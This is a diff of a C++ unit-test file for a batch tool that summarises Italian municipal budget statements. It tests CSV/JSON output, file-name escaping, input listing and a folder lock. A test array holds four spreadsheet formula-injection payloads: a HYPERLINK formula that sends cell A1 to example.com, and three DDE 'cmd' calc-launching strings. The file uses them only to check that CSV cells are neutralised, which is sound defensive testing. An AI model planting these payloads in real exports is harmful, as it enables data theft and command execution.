@@ -1,73 +1,205 @@
-// The batch's parts that need no rendering: the input list, the summary, the worker answers and
-// the progress texts.
+// The batch's parts that need no rendering: the input list and its names, the summaries, the
+// worker answers, the output folder's lock and the progress texts.
 #include "app/batch/batch_inputs.h"
 #include "app/batch/batch_outcome.h"
 #include "app/batch/batch_progress.h"
 #include "app/batch/batch_summary.h"
+#include "app/batch/output_folder_lock.h"
+#include "app/batch/visible_file_name.h"
 #include "app/common/run_error.h"
+#include "batch_test_support.h"
 
 #include "tests/data/table_rows.h"
 #include "tests/support/qstring_printer.h"
 
 #include <QDir>
 #include <QFile>
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QJsonObject>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
 
+#include <cstdio>
+#include <cstring>
+#include <memory>
+#include <random>
 #include <string>
+#include <sys/socket.h>
 #include <sys/stat.h>
+#include <sys/un.h>
+#include <unistd.h>
 
 namespace monit12 {
 namespace {
 
 using test::PrintTo;
 
-BatchOutcome cantu()
+const QByteArray kHeader = test::kSummaryHeader;
+constexpr int kAmountColumns = 47;
+
+// A written statement with every amount 0.00 but a negative E1 and a DIF beyond any double.
+BatchOutcome written()
 {
     BatchOutcome o;
-    o.written = true;
+    o.status = OutcomeStatus::Written;
     o.municipality = QStringLiteral("COMUNE DI CANTÙ");
     o.year = QStringLiteral("2012");
-    o.efn = QStringLiteral("35.449.153,62");
-    o.sfn = QStringLiteral("33.493.158,09");
-    o.sfin = QStringLiteral("1.955.995,53");
-    o.ob = QStringLiteral("987.654,00");
-    o.dif = QStringLiteral("968.341,53");
     o.verdict = QStringLiteral("Patto rispettato");
+    o.amounts.assign(kAmountColumns, QStringLiteral("0.00"));
+    o.amounts.front() = QStringLiteral("-1234.50");
+    o.amounts.back() = QStringLiteral("123456789012345678901234567890.07");
     return o;
 }
 
-void touch(const QString &path)
+QByteArray zeros(int count)
 {
-    QFile file(path);
-    ASSERT_TRUE(file.open(QIODevice::WriteOnly)) << path.toStdString();
+    QByteArray cells;
+    for (int i = 0; i < count; ++i)
+        cells += "0.00,";
+    return cells;
 }
 
-TEST(BatchSummary, HeaderThenOneRowPerFileInRfc4180)
+BatchOutcome failedAt(const char *error, int line, int first, int last)
 {
-    BatchOutcome c = cantu();
-    c.municipality = QStringLiteral("COMUNE DI \"SANT'AGATA\"");
-    c.efn = QStringLiteral("35449153.62"); // C locale: nothing to quote
+    BatchOutcome o = failedOutcome(QString::fromUtf8(error));
+    o.errorLine = line;
+    o.errorFirst = first;
+    o.errorLast = last;
+    return o;
+}
+
+TEST(BatchSummary, CsvHasAByteOrderMarkTheHeaderAndOneRowPerFile)
+{
+    BatchOutcome quoted = written();
+    quoted.municipality = QStringLiteral("COMUNE DI \"SANT'AGATA\", PROV.");
     const std::vector<SummaryRow> rows = {
-        { QStringLiteral("A.TXT"), cantu() },
-        { QStringLiteral("B.TXT"), c },
-        { QStringLiteral("C.TXT"),
-            failedOutcome(QStringLiteral("'  1\t2' is not a valid floating point value.")) },
-        { QStringLiteral("D,E.txt"), failedOutcome(QStringLiteral("two\nlines")) },
+        { QStringLiteral("ROMA/KESTRAVO.TXT"), QStringLiteral("ROMA/KESTRAVO.pdf"), written() },
+        { QStringLiteral("B.TXT"), QStringLiteral("B.pdf"), quoted },
+        { QStringLiteral("C.TXT"), QStringLiteral("C.pdf"),
+            failedAt("'  1\t2' is not a valid floating point value.", 4, 10, 23) },
+        { QStringLiteral("D,E.txt"), QStringLiteral("D,E.pdf"), failedAt("two\nlines", 2, 17, 17) },
+        { QStringLiteral("F.TXT"), QStringLiteral("F.pdf"),
+            notDoneOutcome(OutcomeStatus::NotAttempted, QStringLiteral("Non tentato: x.")) },
+        { QStringLiteral("G.TXT"), QStringLiteral("G.pdf"),
+            notDoneOutcome(OutcomeStatus::Interrupted, QStringLiteral("Non elaborato: y.")) },
     };
-    const QByteArray expected
-        = "file,municipality,year,EF N,SF N,SFIN,OB,DIF,verdict,error\r\n"
-          "A.TXT,COMUNE DI CANTÙ,2012,\"35.449.153,62\",\"33.493.158,09\",\"1.955.995,53\","
-          "\"987.654,00\",\"968.341,53\",Patto rispettato,\r\n"
-          "B.TXT,\"COMUNE DI \"\"SANT'AGATA\"\"\",2012,35449153.62,\"33.493.158,09\","
-          "\"1.955.995,53\",\"987.654,00\",\"968.341,53\",Patto rispettato,\r\n"
-          // A tab needs no quotes; a line break does, and stays inside them.
-          "C.TXT,,,,,,,,,'  1\t2' is not a valid floating point value.\r\n"
-          "\"D,E.txt\",,,,,,,,,\"two\nlines\"\r\n";
+    const QByteArray amounts
+        = "-1234.50," + zeros(kAmountColumns - 2) + "123456789012345678901234567890.07,";
+    const QByteArray noAmounts(kAmountColumns, ',');
+    const QByteArray expected = "\xEF\xBB\xBF" + kHeader
+        + "ROMA/KESTRAVO.TXT,written,COMUNE DI CANTÙ,2012," + amounts
+        + "Patto rispettato,ROMA/KESTRAVO.pdf,,,\r\n"
+        + "B.TXT,written,\"COMUNE DI \"\"SANT'AGATA\"\", PROV.\",2012," + amounts
+        + "Patto rispettato,B.pdf,,,\r\n"
+        // A tab needs no quotes; a line break does, and stays inside them. No output is named
+        // for a file that has none.
+        + "C.TXT,error,,," + noAmounts
+        + ",,'  1\t2' is not a valid floating point value.,4,10-23\r\n" // the field's place
+        + "\"D,E.txt\",error,,," + noAmounts + ",,\"two\nlines\",2,17\r\n" // one character
+        + "F.TXT,not attempted,,," + noAmounts + ",,Non tentato: x.,,\r\n" + "G.TXT,interrupted,,,"
+        + noAmounts + ",,Non elaborato: y.,,\r\n";
     EXPECT_EQ(summaryCsv(rows), expected);
-    EXPECT_EQ(summaryCsv({}),
-        QByteArray("file,municipality,year,EF N,SF N,SFIN,OB,DIF,verdict,error\r\n"));
+    EXPECT_EQ(summaryCsv({}), "\xEF\xBB\xBF" + kHeader);
+}
+
+// The four classic payloads, in every text column a file's name or content reaches.
+const QString kFormulaPayloads[] = {
+    QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"Apri\")"),
+    QStringLiteral("+cmd|' /C calc'!A0"),
+    QStringLiteral("-2+3+cmd|' /C calc'!A0"),
+    QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"),
+};
+
+TEST(BatchSummary, CsvTextCellsNeverStartAFormulaWhileJsonKeepsTheTexts)
+{
+    std::vector<SummaryRow> rows;
+    for (const QString &payload : kFormulaPayloads) {
+        BatchOutcome o = written();
+        o.municipality = payload;
+        o.year = payload;
+        rows.push_back({ payload + QStringLiteral(".TXT"), payload + QStringLiteral(".pdf"), o });
+        rows.push_back({ payload + QStringLiteral(".TXT"), {}, failedOutcome(payload) });
+    }
+    const auto csv = test::parseCsv(summaryCsv(rows));
+    const QJsonArray json = QJsonDocument::fromJson(summaryJson(rows)).array();
+    ASSERT_EQ(csv.size(), rows.size() + 1);
+    ASSERT_EQ(json.size(), qsizetype(rows.size()));
+    const QStringList header = csv.front();
+    for (std::size_t i = 0; i < rows.size(); ++i) {
+        const QString payload = kFormulaPayloads[i / 2];
+        const QStringList &cells = csv[i + 1];
+        const QJsonObject object = json[qsizetype(i)].toObject();
+        ASSERT_EQ(cells.size(), header.size());
+        int neutralisedCells = 0;
+        for (qsizetype column = 0; column < cells.size(); ++column) {
+            SCOPED_TRACE(header[column].toStdString() + " of row " + std::to_string(i));
+            const QString &cell = cells[column];
+            if (header[column] == QLatin1String("E1") && i % 2 == 0) {
+                // A negative amount is a number, and stays one.
+                EXPECT_EQ(cell, QStringLiteral("-1234.50"));
+                EXPECT_EQ(object.value(header[column]).toDouble(), -1234.5);
+                continue;
+            }
+            EXPECT_FALSE(!cell.isEmpty() && QStringLiteral("=+-@").contains(cell.front()));
+            const QJsonValue value = object.value(header[column]);
+            if (cell.startsWith(QLatin1Char('\'')) && value.isString()) {
+                EXPECT_EQ(cell, QLatin1Char('\'') + value.toString());
+                EXPECT_TRUE(value.toString().startsWith(payload));
+                ++neutralisedCells;
+            }
+        }
+        // File, municipality, year and output of a statement; file and error of a failure.
+        EXPECT_EQ(neutralisedCells, i % 2 == 0 ? 4 : 2);
+        EXPECT_EQ(
+            object.value(QStringLiteral("file")).toString(), payload + QStringLiteral(".TXT"));
+    }
+}
+
+TEST(BatchSummary, JsonHasTheSameRowsWithAmountsAsNumbers)
+{
+    const std::vector<SummaryRow> rows = {
+        { QStringLiteral("ROMA/KESTRAVO.TXT"), QStringLiteral("ROMA/KESTRAVO.pdf"), written() },
+        { QStringLiteral("CAF\\xC9.TXT"), QStringLiteral("x.pdf"),
+            failedAt("'     6123980O0' is not a valid floating point value.", 3, 10, 23) },
+    };
+    const QByteArray text = summaryJson(rows);
+    // Every digit of an amount beyond the range of a double, as a number token.
+    EXPECT_TRUE(text.contains(": 123456789012345678901234567890.07")) << text.toStdString();
+    QJsonParseError error;
+    const QJsonArray json = QJsonDocument::fromJson(text, &error).array();
+    ASSERT_EQ(error.error, QJsonParseError::NoError) << text.toStdString();
+    ASSERT_EQ(json.size(), 2);
+    const auto csv = test::parseCsv(summaryCsv(rows));
+    const QStringList &header = csv.front();
+    for (qsizetype row = 0; row < json.size(); ++row) {
+        const QJsonObject object = json[row].toObject();
+        EXPECT_EQ(object.keys().size(), header.size());
+        for (qsizetype column = 0; column < header.size(); ++column) {
+            const QJsonValue value = object.value(header[column]);
+            const QString &cell = csv[std::size_t(row) + 1][column];
+            SCOPED_TRACE(header[column].toStdString());
+            if ((column >= 4 && column < 4 + kAmountColumns)
+                || header[column] == QLatin1String("line")) {
+                // Numbers where the CSV has one, null where it has none.
+                if (cell.isEmpty())
+                    EXPECT_TRUE(value.isNull());
+                else
+                    EXPECT_EQ(value.toDouble(), cell.toDouble());
+            } else {
+                EXPECT_EQ(value.toString(), cell);
+            }
+        }
+    }
+    EXPECT_EQ(
+        json[0].toObject().value(QStringLiteral("status")).toString(), QStringLiteral("written"));
+    EXPECT_EQ(json[1].toObject().value(QStringLiteral("file")).toString(),
+        QStringLiteral("CAF\\xC9.TXT"));
+    EXPECT_EQ(json[1].toObject().value(QStringLiteral("line")).toInt(), 3);
+    EXPECT_EQ(
+        json[1].toObject().value(QStringLiteral("positions")).toString(), QStringLiteral("10-23"));
+    EXPECT_EQ(summaryJson({}), QByteArray("[]\n"));
 }
 
 TEST(BatchSummary, WrittenWholeOrNotAtAll)
@@ -93,12 +225,13 @@ TEST(BatchSummary, WrittenWholeOrNotAtAll)
         QStringList { QStringLiteral("summary.csv") });
 }
 
-TEST(BatchOutcome, EveryTextSurvivesTheOneLineAnswer)
+TEST(BatchOutcome, EveryTextAndAmountSurvivesTheOneLineAnswer)
 {
-    BatchOutcome tricky = cantu();
+    BatchOutcome tricky = written();
     tricky.municipality = QStringLiteral("LINE\nBREAK \"QUOTED\" \\ TAB\t È");
-    const BatchOutcome cases[] = { cantu(), tricky,
-        failedOutcome(QStringLiteral("Non trovo il file X.TXT impossibile proseguire.")) };
+    const BatchOutcome cases[] = { written(), tricky,
+        failedOutcome(QStringLiteral("Non trovo il file X.TXT impossibile proseguire.")),
+        failedAt("'x' is not a valid floating point value.", 38, 10, 23) };
     for (const BatchOutcome &outcome : cases) {
         const QByteArray line = encodeOutcome(outcome);
         EXPECT_EQ(line.count('\n'), 1);
@@ -115,44 +248,194 @@ TEST(BatchOutcome, AnythingElseIsNoAnswer)
         EXPECT_EQ(decodeOutcome(line), std::nullopt) << line;
 }
 
-TEST(BatchInputs, DataFilesOnlyInNameOrderWithTheirOutputs)
+// The summary's names in the README's form, turned back into bytes.
+QByteArray bytesOfVisibleName(const QString &shown)
+{
+    const QByteArray utf8 = shown.toUtf8();
+    QByteArray bytes;
+    for (qsizetype i = 0; i < utf8.size(); ++i) {
+        if (utf8[i] != '\\') {
+            bytes += utf8[i];
+        } else if (utf8[i + 1] == '\\') {
+            bytes += '\\';
+            ++i;
+        } else {
+            bytes += char(utf8.mid(i + 2, 2).toInt(nullptr, 16));
+            i += 3;
+        }
+    }
+    return bytes;
+}
+
+TEST(VisibleFileName, InvalidBytesAndControlsAreEscapedValidTextIsKept)
+{
+    const struct
+    {
+        QByteArray bytes;
+        const char *shown;
+        bool valid; // the program can name the file
+    } cases[] = {
+        { "CANTU.TXT", "CANTU.TXT", true },
+        { "CANT\xC3\x99.TXT", "CANTÙ.TXT", true },
+        { "CAF\xC9.TXT", "CAF\\xC9.TXT", false }, // code page 1252
+        { "a\\xC9.TXT", "a\\\\xC9.TXT", true }, // the text of an escape is not an escape
+        { "line\nbreak\x7F.TXT", "line\\x0Abreak\\x7F.TXT", true },
+        { "\xC0\xAF \xED\xA0\x80 \xF4\x90\x80\x80 \xE2\x82", // overlong, surrogate, too big, cut
+            "\\xC0\\xAF \\xED\\xA0\\x80 \\xF4\\x90\\x80\\x80 \\xE2\\x82", false },
+        { "\xF0\x9F\x98\x80", "\xF0\x9F\x98\x80", true },
+    };
+    for (const auto &c : cases) {
+        EXPECT_EQ(visibleFileName(c.bytes), QString::fromUtf8(c.shown)) << c.shown;
+        EXPECT_EQ(fileNameRoundTrips(c.bytes), c.valid) << c.shown;
+    }
+    // Any name at all comes back from its visible form.
+    std::mt19937 random(12);
+    for (int i = 0; i < 2000; ++i) {
+        QByteArray bytes;
+        for (int length = int(random() % 12); length > 0; --length)
+            bytes += char(1 + random() % 255);
+        EXPECT_EQ(bytesOfVisibleName(visibleFileName(bytes)), bytes) << bytes.toHex().toStdString();
+    }
+}
+
+TEST(BatchInputs, EveryEntryNamedLikeADataFileInTheTreeIsListed)
 {
     QTemporaryDir in;
-    for (const char *name : { "b.txt", "A.TXT", "a.txt", "a.TXT", ".hidden.txt", "c.Txt",
-             "notes.md", "x.TXT.bak", "TXT" })
-        touch(in.filePath(QString::fromLatin1(name)));
-    ASSERT_TRUE(QDir(in.path()).mkdir(QStringLiteral("D.TXT")));
+    for (const char *name :
+        { "b.txt", "A.TXT", "a.txt", "a.TXT", ".hidden.txt", "c.Txt", "notes.md", "x.TXT.bak",
+            "TXT", "ROMA/KESTRAVO.TXT", "ROMA/notes.txt", "MILANO/CENTRO/KESTRAVO.TXT" })
+        test::writeFile(in.filePath(QString::fromLatin1(name)), {});
+    ASSERT_TRUE(QDir(in.path()).mkdir(QStringLiteral("D.TXT"))); // a folder: walked
     ASSERT_TRUE(
         QFile::link(in.filePath(QStringLiteral("A.TXT")), in.filePath(QStringLiteral("link.TXT"))));
-    ASSERT_EQ(
-        mkfifo(QFile::encodeName(in.filePath(QStringLiteral("pipe.txt"))).constData(), 0600), 0);
+    ASSERT_TRUE(QFile::link(
+        in.filePath(QStringLiteral("gone")), in.filePath(QStringLiteral("dangling.TXT"))));
+    ASSERT_TRUE(QFile::link(QStringLiteral("/dev/null"), in.filePath(QStringLiteral("dev.TXT"))));
+    // A link back up to the input folder is walked once, not for ever.
+    ASSERT_TRUE(QFile::link(in.path(), in.filePath(QStringLiteral("ROMA/up"))));
+    const QByteArray root = QFile::encodeName(in.path());
+    ASSERT_EQ(mkfifo(root + "/pipe.txt", 0600), 0);
+    const int socketFd = socket(AF_UNIX, SOCK_STREAM, 0);
+    sockaddr_un address {};
+    address.sun_family = AF_UNIX;
+    const QByteArray socketPath = root + "/socket.TXT";
+    ASSERT_LT(std::size_t(socketPath.size()), sizeof address.sun_path);
+    std::memcpy(address.sun_path, socketPath.constData(), std::size_t(socketPath.size()));
+    ASSERT_EQ(bind(socketFd, reinterpret_cast<sockaddr *>(&address), sizeof address), 0);
+    close(socketFd);
+    const QByteArray badName = root + "/CAF\xC9.TXT";
+    std::FILE *file = std::fopen(badName, "w");
+    ASSERT_NE(file, nullptr);
+    std::fclose(file);
+    // QTemporaryDir cannot remove a name it cannot decode.
+    const std::unique_ptr<const char, int (*)(const char *)> removeBadName(
+        badName.constData(), ::unlink);
 
+    const QString notUtf8
+        = QStringLiteral("Il nome non è valido nella codifica dei caratteri del sistema.");
     const struct
     {
         const char *file;
-        const char *pdf;
+        const char *pdf; // "" when the entry has no output
         const char *png;
-        const char *clash;
+        const char *refusal;
     } expected[] = {
-        { ".hidden.txt", ".hidden.pdf", ".hidden", "" }, { "A.TXT", "A.pdf", "A", "" },
+        { ".hidden.txt", ".hidden.pdf", ".hidden", "" },
+        { "A.TXT", "A.pdf", "A", "" },
+        { "CAF\\xC9.TXT", "", "", "NAME" },
+        { "MILANO/CENTRO/KESTRAVO.TXT", "MILANO/CENTRO/KESTRAVO.pdf", "MILANO/CENTRO/KESTRAVO",
+            "" },
+        { "ROMA/KESTRAVO.TXT", "ROMA/KESTRAVO.pdf", "ROMA/KESTRAVO", "" },
+        { "ROMA/notes.txt", "ROMA/notes.pdf", "ROMA/notes", "" },
         { "a.TXT", "a.pdf", "a", "" }, // upper-case T sorts first
         { "a.txt", "a.pdf", "a", "Il prospetto andrebbe in %1, che è già quello di a.TXT." },
         { "b.txt", "b.pdf", "b", "" },
+        { "dangling.TXT", "dangling.pdf", "dangling",
+            "È un collegamento simbolico che non porta a nessun file." },
+        { "dev.TXT", "dev.pdf", "dev", "Non è un file di dati ma un dispositivo." },
         { "link.TXT", "link.pdf", "link", "" }, // a link to a file is a file
+        { "pipe.txt", "pipe.pdf", "pipe", "Non è un file di dati ma una FIFO (named pipe)." },
+        { "socket.TXT", "socket.pdf", "socket", "Non è un file di dati ma un socket." },
     };
     for (const BatchFormat format : { BatchFormat::Pdf, BatchFormat::Png }) {
         const auto inputs = listBatchInputs(in.path(), QStringLiteral("/out"), format);
         ASSERT_EQ(inputs.size(), std::size(expected));
         for (std::size_t i = 0; i < inputs.size(); ++i) {
             const auto &e = expected[i];
+            SCOPED_TRACE(e.file);
             const QString output = QString::fromUtf8(format == BatchFormat::Pdf ? e.pdf : e.png);
             EXPECT_EQ(inputs[i].fileName, QString::fromUtf8(e.file));
-            EXPECT_EQ(inputs[i].inputPath, in.filePath(QString::fromUtf8(e.file)));
-            EXPECT_EQ(inputs[i].outputPath, QStringLiteral("/out/") + output);
-            const QString clash = QString::fromUtf8(e.clash);
-            EXPECT_EQ(inputs[i].clash, clash.isEmpty() ? clash : clash.arg(output)) << e.file;
+            EXPECT_EQ(inputs[i].outputName, output);
+            if (output.isEmpty()) {
+                EXPECT_EQ(inputs[i].inputPath, QString());
+                EXPECT_EQ(inputs[i].outputPath, QString());
+            } else {
+                EXPECT_EQ(inputs[i].inputPath, in.filePath(QString::fromUtf8(e.file)));
+                EXPECT_EQ(inputs[i].outputPath, QStringLiteral("/out/") + output);
+            }
+            const QString refusal = QString::fromUtf8(e.refusal);
+            const bool clash = refusal.contains(QLatin1String("%1"));
+            EXPECT_EQ(inputs[i].refusal,
+                refusal == QLatin1String("NAME") ? notUtf8
+                    : clash                      ? refusal.arg(output)
+                                                 : refusal);
+            EXPECT_EQ(inputs[i].clash, clash);
         }
     }
+}
+
+// Lists the tree in a child process that cannot read CHIUSA: as the user itself (the folder
+// has no read permission for its owner) or, for root, which reads any folder, as "nobody"
+// (no permission for others either). Exits 0 when the listing is as expected.
+[[noreturn]] void listAsUserWhoCannotRead(const QString &in)
+{
+    if (geteuid() == 0 && (setgid(65534) != 0 || setuid(65534) != 0)) {
+        std::fprintf(stderr, "cannot become nobody\n");
+        std::_Exit(2);
+    }
+    const auto inputs = listBatchInputs(in, QStringLiteral("/out"), BatchFormat::Pdf);
+    const bool expected = inputs.size() == 2 && inputs[0].fileName == QLatin1String("A.TXT")
+        && inputs[0].refusal.isEmpty() && inputs[1].fileName == QLatin1String("CHIUSA")
+        && inputs[1].refusal
+            == QStringLiteral("Impossibile leggere la cartella: Permission denied.")
+        && inputs[1].outputPath.isEmpty();
+    for (const BatchInput &input : inputs)
+        std::fprintf(stderr, "%s: %s\n", qPrintable(input.fileName), qPrintable(input.refusal));
+    std::_Exit(expected ? 0 : 1);
+}
+
+TEST(BatchInputs, AFolderThatCannotBeReadIsListedWithItsReason)
+{
+    QTemporaryDir in;
+    test::writeFile(in.filePath(QStringLiteral("A.TXT")), {});
+    const QString closed = in.filePath(QStringLiteral("CHIUSA"));
+    test::writeFile(closed + QStringLiteral("/KESTRAVO.TXT"), {});
+    const auto open = QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner;
+    const auto forOthers = QFileDevice::ReadOther | QFileDevice::ExeOther;
+    ASSERT_TRUE(QFile::setPermissions(in.path(), open | forOthers));
+    ASSERT_TRUE(QFile::setPermissions(closed, QFileDevice::WriteOwner | QFileDevice::ExeOwner));
+    EXPECT_EXIT(listAsUserWhoCannotRead(in.path()), testing::ExitedWithCode(0), "");
+    QFile::setPermissions(closed, open);
+}
+
+TEST(OutputFolderLock, ASecondLockOnTheSameFolderIsRefusedUntilTheFirstEnds)
+{
+    QTemporaryDir out;
+    {
+        const OutputFolderLock first(out.path());
+        try {
+            const OutputFolderLock second(out.path());
+            ADD_FAILURE() << "two locks on one folder";
+        } catch (const RunError &error) {
+            EXPECT_EQ(error.exitStatus(), 2);
+            EXPECT_EQ(userText(error),
+                QStringLiteral("another batch is writing to the folder %1 (it holds the lock on "
+                               ".monit12-batch.lock)")
+                    .arg(out.path()));
+        }
+    }
+    const OutputFolderLock again(out.path());
+    EXPECT_EQ(test::entries(out.path()), QStringList { QStringLiteral(".monit12-batch.lock") });
 }
 
 struct ProgressRow
